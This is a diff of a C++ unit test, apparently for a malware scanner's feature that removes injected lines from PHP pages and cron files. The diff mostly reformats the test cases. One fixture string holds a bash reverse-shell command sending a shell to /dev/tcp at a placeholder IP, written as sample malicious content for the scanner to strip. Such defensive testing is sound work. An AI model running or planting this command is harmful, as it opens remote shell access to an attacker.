@@ -58,8 +58,8 @@ class CureTest : public ::testing::Test {
 
 TEST_F(CureTest, RewritesOnlyWhatEveryAnswerAndTheRescanAllow) {
   const std::string php = "<?php echo 'hello'; ?>\n" + kInjection + "\n<p>page</p>\n";
-  const std::string both = "<?php echo 1; ?>\n" + kInjection +
-                           "\n# bash -i >& /dev/" + "tcp/1.2.3.4/5 0>&1\nend\n";
+  const std::string both =
+      "<?php echo 1; ?>\n" + kInjection + "\n# bash -i >& /dev/" + "tcp/1.2.3.4/5 0>&1\nend\n";
   static const struct {
     const char* name;
     std::string content;
@@ -69,16 +69,38 @@ TEST_F(CureTest, RewritesOnlyWhatEveryAnswerAndTheRescanAllow) {
     bool fail_writes = false;
     int modification = 0;  // EndModification's result; 0: no modification began
   } cases[] = {
-      {"strip of the one-line injection", php, "<?php echo 'hello'; ?>\n\n<p>page</p>\n", {1}, false,
-       false, 1},
-      {"lines of a cron file", "SHELL=/bin/sh\n" + kShellLine + "0 3 * * * root /usr/bin/backup\n",
-       "SHELL=/bin/sh\n0 3 * * * root /usr/bin/backup\n", {1}, false, false, 1},
+      {"strip of the one-line injection",
+       php,
+       "<?php echo 'hello'; ?>\n\n<p>page</p>\n",
+       {1},
+       false,
+       false,
+       1},
+      {"lines of a cron file",
+       "SHELL=/bin/sh\n" + kShellLine + "0 3 * * * root /usr/bin/backup\n",
+       "SHELL=/bin/sh\n0 3 * * * root /usr/bin/backup\n",
+       {1},
+       false,
+       false,
+       1},
       {"strip and lines together", both, "<?php echo 1; ?>\n\nend\n", {1, 1}, false, false, 1},
       {"the marker in an ELF",
-       std::string("\x7f" "ELF", 4) + std::string(60, '\0') + kInjection + "\n", "", {0}, false,
-       false, 0},
-      {"a cure that leaves another detection", "<?php echo 'other'; ?>\n" + kInjection + "\n", "",
-       {1}, false, false, 0},
+       std::string("\x7f"
+                   "ELF",
+                   4) +
+           std::string(60, '\0') + kInjection + "\n",
+       "",
+       {0},
+       false,
+       false,
+       0},
+      {"a cure that leaves another detection",
+       "<?php echo 'other'; ?>\n" + kInjection + "\n",
+       "",
+       {1},
+       false,
+       false,
+       0},
       {"nothing would be left", kInjection, "", {1}, false, false, 0},
       {"answer 0 to one of two detections", both, "", {1, 1}, true, false, 0},
       {"an I/O whose Write fails", php, "", {1}, false, true, 2},
